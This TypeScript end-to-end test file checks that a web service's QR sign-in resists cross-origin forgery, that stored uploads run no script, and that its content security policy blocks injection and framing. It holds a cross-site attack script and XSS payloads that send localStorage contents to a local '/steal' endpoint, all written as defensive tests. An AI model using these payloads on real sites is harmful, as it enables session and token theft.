/*
 * Runs a second HTTP server on its own loopback port beside the service; a different port is a
 * different origin, so the browser treats its pages as a foreign site. The tests check that such
 * pages cannot complete a sign-in, that stored objects run no script when opened directly, and
 * that the page's content security policy holds. Evidence comes from three places: what the
 * foreign page reports, what the service has on record, and the shared stolen array that the
 * second server fills on /steal. The service has to start first, because its address is written
 * into the script those pages run.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { seedSession, startE2e, type E2eEnv } from './harness';

/**
 * Pages of another site on this machine (another loopback port) that try to
 * get a bearer token out of the local service.
 */
let env: E2eEnv;
let attacker: Server;
let attackerUrl: string;
/** What stolen values reached the hostile site. */
const stolen: string[] = [];

/** What a hostile page runs: read the confirm pages, post approvals, then ask for the token. */
function attackScript(service: string): string {
  // Returned as source text because it runs inside a foreign page; only the service address is
  // filled in here, and the other values are arguments. Each flag is set after its read succeeds
  // and failures are swallowed, so a blocked step leaves false or null and the next one still
  // runs. A no-cors post gives the page an unreadable response, so its effect can only be seen at
  // the service. The form post goes through a named iframe to keep the page from navigating away,
  // and waits at most 3 seconds.
  return `
async function attack(ticket, scene, victimId) {
  const report = { readForm: false, readList: false, token: null };
  try { await (await fetch('${service}/wx/confirm?ticket=' + encodeURIComponent(ticket))).text(); report.readForm = true; } catch {}
  try { await (await fetch('${service}/wx/confirm')).text(); report.readList = true; } catch {}
  const fields = new URLSearchParams({ ticket, userId: String(victimId) });
  await fetch('${service}/wx/confirm', { method: 'POST', mode: 'no-cors', body: fields }).catch(() => {});
  await new Promise((resolve) => {
    const frame = document.createElement('iframe');
    frame.name = 'sink';
    frame.onload = resolve;
    document.body.appendChild(frame);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = '${service}/wx/confirm';
    form.target = 'sink';
    for (const [name, value] of fields) {
      const input = document.createElement('input');
      input.name = name;
      input.value = value;
      form.appendChild(input);
    }
    document.body.appendChild(form);
    form.submit();
    setTimeout(resolve, 3000);
  });
  try {
    const answer = await (await fetch('${service}/readapi/queryWxUser', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ scene }) })).json();
    report.token = answer && answer.data && answer.data.token ? answer.data.token : null;
  } catch {}
  return report;
}`;
}

beforeAll(async () => {
  env = await startE2e();
  const script = attackScript(env.url);
  // The sandboxed page lacks allow-same-origin, so its inner frame gets the origin "null" and the
  // outer page cannot call into it. Arguments and report therefore travel by postMessage, and
  // window.attack appears only after the frame has said "ready". In the srcdoc text, & is escaped
  // before quotes; the other order would turn &quot; into &amp;quot; and break the script.
  attacker = createServer((req, res) => {
    // req.url is only a path, and URL needs a base to parse it; this host is not contacted.
    const url = new URL(req.url ?? '/', 'http://x');
    if (url.pathname === '/steal') {
      stolen.push(url.searchParams.get('v') ?? '');
      res.writeHead(204);
      res.end();
      return;
    }
    // The same attack from the page itself, or from a sandboxed frame whose origin is "null".
    const page =
      url.pathname === '/sandboxed'
        ? `<!doctype html><body><iframe sandbox="allow-scripts allow-forms" srcdoc="${`<body><script>${script}
window.addEventListener('message', async (event) => parent.postMessage(await attack(...event.data), '*'));
parent.postMessage('ready', '*');
</script></body>`.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe><script>
window.addEventListener('message', (ready) => {
  if (ready.data !== 'ready') return;
  window.attack = (...args) => new Promise((resolve) => {
    window.addEventListener('message', (event) => resolve(event.data), { once: true });
    document.querySelector('iframe').contentWindow.postMessage(args, '*');
  });
});
</script></body>`
        : `<!doctype html><body><script>${script}\nwindow.attack = attack;</script></body>`;
    // Any path other than /steal gets HTML; /plain has no case of its own and takes the page
    // without a sandbox.
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(page);
  });
  // Port 0 lets the system pick a free port, which can be read only once the server is listening.
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  attackerUrl = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await env?.close();
  await new Promise((resolve) => attacker?.close(resolve));
});

/**
 * Mirrors the report object built in the script text. The compiler cannot compare the two, so a
 * field changed in one must be changed in the other.
 */
type Report = { readForm: boolean; readList: boolean; token: string | null };

describe('sign-in from another site', () => {
  it.each([
    ['another loopback origin', '/plain'],
    ['a sandboxed frame (origin null)', '/sandboxed'],
  ])('cannot read the confirm pages or approve a waiting sign-in from %s', async (_name, path) => {
    const victim = await env.control.createUser({ nickname: '受害者' });
    // The current time in hex, 11 digits, is padded to 24 with 13 leading zeros, which gives
    // separate runs separate scenes.
    const scene = `login_${Date.now().toString(16).padStart(24, '0')}`;
    // Sent without a token, as by a browser that is not signed in yet.
    const { data } = await env.control.api<{ ticket: string }>('POST', '/readapi/getWxLoginCode', null, { scene });
    const context = await env.newContext();
    const page = await context.newPage();
    await page.goto(`${attackerUrl}${path}`);
    // The sandboxed variant defines the function only after its frame has reported, so a finished
    // navigation is not enough.
    await page.waitForFunction(() => typeof (window as unknown as { attack?: unknown }).attack === 'function');
    // The page is handed the real ticket, scene and user id, so the result does not rest on those
    // being hard to guess.
    const report = await page.evaluate(
      ([ticket, sceneId, victimId]) => (window as unknown as { attack: (...args: unknown[]) => Promise<Report> }).attack(ticket, sceneId, victimId),
      [data.ticket, scene, victim.user.id] as const,
    );
    expect(report).toEqual({ readForm: false, readList: false, token: null });
    // The page cannot read the outcome of its blind posts, so the service's ticket list decides:
    // the ticket must still be waiting with no user attached. A ticket absent from the list fails
    // the check too.
    const { tickets } = await env.control.get<{ tickets: { ticket: string; status: string; userId: number | null }[] }>('/wx-tickets');
    expect(tickets.find((t) => t.ticket === data.ticket)).toMatchObject({ status: 'waiting', userId: null });
    await context.close();
  });
});

describe('stored objects opened by their address', () => {
  it.each([
    ['an HTML page', 'text/html'],
    ['an SVG picture', 'image/svg+xml'],
    ['plain text holding HTML', 'text/plain'],
    ['a "picture" holding HTML', 'image/png'],
  ])('%s runs no script and cannot read the page storage', async (_name, contentType) => {
    // Emptied in place because the server's handler pushes to this same array; otherwise values
    // from an earlier case would count here.
    stolen.length = 0;
    const { context, seed } = await env.openPage();
    // Needs no script: if the object is rendered as HTML and may load images, the request itself
    // records "ran".
    const payload = `<img src="${attackerUrl}/steal?v=ran" onerror="1">`;
    // Falls back to "none", so a script that runs is recorded even when the storage key is absent.
    const script = `new Image().src = '${attackerUrl}/steal?v=' + encodeURIComponent(localStorage.getItem('user-storage') || 'none');`;
    // SVG needs an XML root of its own. The other types share one HTML body, so for text/plain and
    // image/png the content contradicts the declared type.
    const body =
      contentType === 'image/svg+xml'
        ? `<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`
        : `<!doctype html><html><body>${payload}<script>${script}</script></body></html>`;
    // Removing non-word characters gives one key per type: image/svg+xml becomes imagesvgxml.
    const key = `lssj/upload/${seed!.user.id}/object-${contentType.replace(/\W/g, '')}`;
    const placed = await fetch(`${env.url}/__test/objects?key=${encodeURIComponent(key)}&contentType=${encodeURIComponent(contentType)}`, { method: 'POST', body });
    const { url } = (await placed.json()) as { url: string };
    await seedSession(context, seed!);
    const page = await context.newPage();
    // A download aborts the navigation; a shown document stays.
    await page.goto(url).catch(() => undefined);
    // That nothing arrives cannot be polled for, so a fixed second gives any request time to reach
    // the server.
    await page.waitForTimeout(1000);
    expect(stolen).toEqual([]);
    await context.close();
  });
});

describe('the page policy', () => {
  it('lets the page run with no violation, runs no injected inline script, and cannot be framed by another site', async () => {
    const context = await env.newContext();
    const seed = await env.control.createUser();
    await seedSession(context, seed);
    // Init scripts run before the page's own, so violations during the first load are collected
    // too.
    await context.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
    });
    const page = await context.newPage();
    const answer = await page.goto(`${env.url}/transferText`);
    expect(answer!.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
    await page.getByRole('button', { name: /转写记录/ }).click();
    await page.waitForLoadState('networkidle');
    // Has to be read before the injection below, which is meant to be blocked and would add a
    // violation of its own.
    expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);

    // An inline script that is allowed runs as soon as it is appended. If the policy blocks it,
    // __injected stays undefined and the result is false.
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.appendChild(script);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return (window as unknown as { __injected?: boolean }).__injected ?? false;
    });
    expect(ran).toBe(false);

    const framing = await context.newPage();
    await framing.goto(`${attackerUrl}/plain`);
    await framing.evaluate((src) => {
      const frame = document.createElement('iframe');
      frame.src = src;
      document.body.appendChild(frame);
    }, `${env.url}/transferText`);
    await framing.waitForTimeout(1500);
    const framed = framing.frames().find((frame) => frame !== framing.mainFrame());
    // A blocked frame shows a document without #root, or refuses evaluation; both give -1. A
    // loaded page would give 0 or more, even before it has rendered anything.
    expect(await framed!.evaluate(() => document.getElementById('root')?.childElementCount ?? -1).catch(() => -1)).toBe(-1);
    await context.close();
  });
});
